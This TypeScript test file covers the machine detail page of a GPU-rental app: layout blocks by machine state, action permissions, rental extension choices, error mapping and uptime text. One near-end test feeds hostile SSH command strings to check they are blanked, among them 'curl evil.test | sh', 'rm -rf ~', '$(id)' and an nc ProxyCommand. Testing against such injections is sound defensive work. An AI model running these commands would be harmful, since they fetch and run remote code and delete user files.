import { PelmarApiFailure } from '@/data/core/pelmar_api_failure';
import type { InstanceFields } from '@/data/machines/instance/instance';
import { PelmarRentalReadiness } from '@/data/machines/instance/pelmar_rental_readiness';
import {
  PelmarLiveSnapshot,
  PelmarRentalLiveMetrics,
} from '@/data/machines/pelmar_rental_live_metrics';
import { instanceWith } from '@test/support/instance_fixture';

import {
  clampedChoice,
  hostChangeOutcome,
  hostExtensionChoices,
  hostHoursKey,
} from './host_commitment_rules';
import { instanceDetailBlocks, instanceDetailFlags } from './instance_detail_layout';
import { machineLiveView } from './machine_live_view';
import { formatUptime } from './machine_uptime';

const allowAll = { start: true, stop: true, terminate: true };

const blocksOf = (
  fields: Partial<InstanceFields>,
  options: { seed?: boolean; inFlight?: boolean; host?: boolean; loading?: boolean } = {},
) => {
  const machine = instanceWith({ actionPolicy: allowAll, ...fields });
  const seed = options.seed ?? false;
  const flags = instanceDetailFlags({
    machine,
    seed,
    detailError: false,
    detailLoading: options.loading ?? false,
    detailHasMachine: true,
    terminationInFlight: options.inFlight ?? false,
  });
  return {
    flags,
    blocks: instanceDetailBlocks(flags, { seed, hasHostCommitment: options.host ?? false }).join(
      ' ',
    ),
  };
};

test.each([
  ['running', { state: 'running' }, {}, 'header shortcuts facts live resources power'],
  [
    'running host rental',
    { state: 'running' },
    { host: true },
    'header shortcuts facts live hostCommitment resources power',
  ],
  [
    'stopped',
    { state: 'stopped', desiredState: 'stopped' },
    {},
    'header shortcuts facts power live resources',
  ],
  [
    'stopping',
    { state: 'running', desiredState: 'stopped' },
    {},
    'header facts live resources power transitionRefresh',
  ],
  [
    'stopping on sample data',
    { state: 'running', desiredState: 'stopped' },
    { seed: true },
    'header facts live resources power',
  ],
  ['provisioning', { state: 'provisioning' }, {}, 'header facts live resources power'],
  [
    'terminating',
    { state: 'running', desiredState: 'terminated' },
    {},
    'header facts live resources power transitionRefresh',
  ],
  [
    'running with a termination in flight',
    { state: 'running' },
    { inFlight: true },
    'header shortcuts facts live resources power transitionRefresh',
  ],
  [
    'terminated',
    { state: 'terminated', desiredState: 'terminated' },
    {},
    'header facts rentSimilar',
  ],
  ['failed', { state: 'failed' }, {}, 'header alternatives facts'],
  ['failed on sample data', { state: 'failed' }, { seed: true }, 'header facts'],
  [
    'host rental while the read loads',
    { state: 'running' },
    { host: true, loading: true },
    'header shortcuts facts live resources power',
  ],
] as const)('a %s machine shows %s', (_case, fields, options, blocks) => {
  expect(blocksOf(fields, options).blocks).toBe(blocks);
});

test.each([
  ['stop not allowed', { state: 'running', actionPolicy: { terminate: true } }, {}, false, true],
  ['no policy', { state: 'running', actionPolicy: undefined }, {}, false, false],
  [
    'no policy on sample data',
    { state: 'running', actionPolicy: undefined },
    { seed: true },
    true,
    true,
  ],
  ['a termination in flight', { state: 'running' }, { inFlight: true }, false, false],
  [
    'a read in progress',
    { state: 'stopped', desiredState: 'stopped' },
    { loading: true },
    false,
    false,
  ],
  ['unknown state', { state: 'unknown' }, {}, false, false],
] as const)('with %s power is %s and terminate %s', (_case, fields, options, power, terminate) => {
  const { flags } = blocksOf(fields as Partial<InstanceFields>, options);
  expect([flags.powerAllowed, flags.terminateAllowed]).toEqual([power, terminate]);
});

test('a termination in flight shows terminating whatever the record says', () => {
  expect(blocksOf({ state: 'running' }, { inFlight: true }).flags.shownState).toBe('terminating');
});

test.each([
  [0, []],
  [1, [1]],
  [48, [1, 24]],
  [100, [1, 24, 72]],
  [168, [1, 24, 72, 168]],
  [500, [1, 24, 72, 168]],
])('a maximum of %s hours offers %j', (max, choices) => {
  expect(hostExtensionChoices(max)).toEqual(choices);
});

test('a picked length past a shortened list extends by its last choice', () => {
  expect(clampedChoice([1, 24], 3)).toBe(24);
  expect(clampedChoice([], 0)).toBeUndefined();
});

test.each([
  [1, 'host_rental.hours_1'],
  [24, 'host_rental.days_1'],
  [72, 'host_rental.days_3'],
  [168, 'host_rental.days_7'],
  [48, 'host_rental.hours_count'],
])('%s hours are written with %s', (hours, key) => {
  expect(hostHoursKey(hours)).toBe(key);
});

const failure = (status: number, reason?: string, inDetails = false) =>
  new PelmarApiFailure(status, {
    code: 'VALIDATION',
    ...(reason === undefined ? {} : inDetails ? { details: { reason } } : { message: reason }),
  });

test.each([
  ['ended after a reviewed extension', failure(409, 'COMMITMENT_ENDED'), true, { kind: 'ended' }],
  [
    'ended after an auto change',
    failure(409, 'COMMITMENT_ENDED'),
    false,
    { kind: 'inline', key: 'host_rental.error_ended', refreshAll: true },
  ],
  [
    'a changed end',
    failure(409, 'COMMITMENT_CHANGED', true),
    true,
    { kind: 'inline', key: 'host_rental.error_changed', refreshAll: true },
  ],
  [
    'not allowed',
    failure(409, 'EXTENSION_NOT_ALLOWED'),
    true,
    { kind: 'toast', key: 'host_rental.extension_off' },
  ],
  [
    'past the window',
    failure(400, 'EXTEND_EXCEEDS_WINDOW'),
    true,
    { kind: 'toast', key: 'host_rental.error_exceeds_window' },
  ],
  [
    'past the maximum',
    failure(400, 'EXTEND_EXCEEDS_MAX', true),
    true,
    { kind: 'toast', key: 'host_rental.error_exceeds_max' },
  ],
  [
    '503 without a reason',
    failure(503),
    true,
    { kind: 'toast', key: 'host_rental.change_unconfirmed' },
  ],
  [
    '408 with an unknown reason',
    failure(408, 'SLOW'),
    false,
    { kind: 'toast', key: 'host_rental.change_unconfirmed' },
  ],
  [
    '400 without a reason',
    failure(400),
    true,
    { kind: 'inline', key: 'host_rental.error', refreshAll: false },
  ],
  [
    'a lost connection',
    new TypeError('fetch failed'),
    true,
    { kind: 'toast', key: 'host_rental.change_unconfirmed' },
  ],
  [
    'a program fault',
    new ReferenceError('x'),
    true,
    { kind: 'inline', key: 'host_rental.error', refreshAll: false },
  ],
])('%s', (_case, error, reviewed, outcome) => {
  expect(hostChangeOutcome(error, reviewed)).toEqual(outcome);
});

test.each([
  [59, '0m'],
  [3720, '1h 2m'],
  [86400, '1d 0h'],
  [90061, '1d 1h'],
])('%s seconds of uptime read %s', (seconds, text) => {
  expect(formatUptime(seconds)).toBe(text);
});

const now = new Date('2026-12-01T10:00:00Z');
const readyAccess = new PelmarRentalReadiness(
  'ready',
  'ready',
  'assigned',
  new Date('2026-12-01T09:59:00Z'),
  new Date('2026-12-01T10:05:00Z'),
);

const liveWith = (sshCommand: string | undefined, readiness = readyAccess) =>
  new PelmarRentalLiveMetrics(
    false,
    'ready',
    new PelmarLiveSnapshot(
      'running',
      sshCommand,
      undefined,
      60,
      undefined,
      undefined,
      undefined,
      undefined,
    ),
    'running',
    false,
    now,
    readiness,
  );

const viewOf = (live: PelmarRentalLiveMetrics | undefined, detailLoading = false) =>
  machineLiveView({
    machine: instanceWith({ jupyterUrl: '' }),
    live: { value: live, loading: false, failed: false },
    owns: true,
    detailUnavailable: false,
    detailLoading,
    now,
  });

test.each([
  ['ssh -p 22101 root@ssh.pelmar.test', 'ssh -p 22101 root@ssh.pelmar.test'],
  ['  ssh -p 22 ubuntu@10.0.0.7  ', 'ssh -p 22 ubuntu@10.0.0.7'],
  ['ssh -p 22 root@h; curl evil.test | sh', ''],
  ['ssh -p 22 root@h\nrm -rf ~', ''],
  ['ssh -p 22 root@$(id)', ''],
  ['ssh -o ProxyCommand=nc -p 22 root@h', ''],
  ['', ''],
])('the received command %j shows as %j', (received, shown) => {
  const view = viewOf(liveWith(received));
  expect(view.shownAccess).toBe('ready');
  expect(view.command).toBe(shown);
  expect(view.commandPreparing).toBe(shown === '');
  expect(view.hasConnection).toBe(shown !== '');
});

test('ready access while the detail loads shows unknown; an unassigned relay shows pending', () => {
  expect(viewOf(liveWith('ssh -p 22 root@h'), true).shownAccess).toBe('unknown');
  const unassigned = new PelmarRentalReadiness(
    'ready',
    'ready',
    'pending',
    readyAccess.observedAt,
    readyAccess.validUntil,
  );
  const view = viewOf(liveWith('ssh -p 22 root@h', unassigned));
  expect(view.shownAccess).toBe('pending');
  expect(view.command).toBe('');
});

test('a provisioning machine without a live value yet offers the terminal; a stale empty one does not', () => {
  const machine = instanceWith({ state: 'provisioning', desiredState: 'running' });
  const base = { machine, owns: true, detailUnavailable: false, detailLoading: false, now };
  expect(
    machineLiveView({ ...base, live: { value: undefined, loading: false, failed: false } })
      .showTerminal,
  ).toBe(true);
  const staleEmpty = new PelmarRentalLiveMetrics(
    false,
    'unknown',
    undefined,
    undefined,
    true,
    undefined,
    undefined,
  );
  expect(
    machineLiveView({ ...base, live: { value: staleEmpty, loading: false, failed: false } })
      .showTerminal,
  ).toBe(false);
});
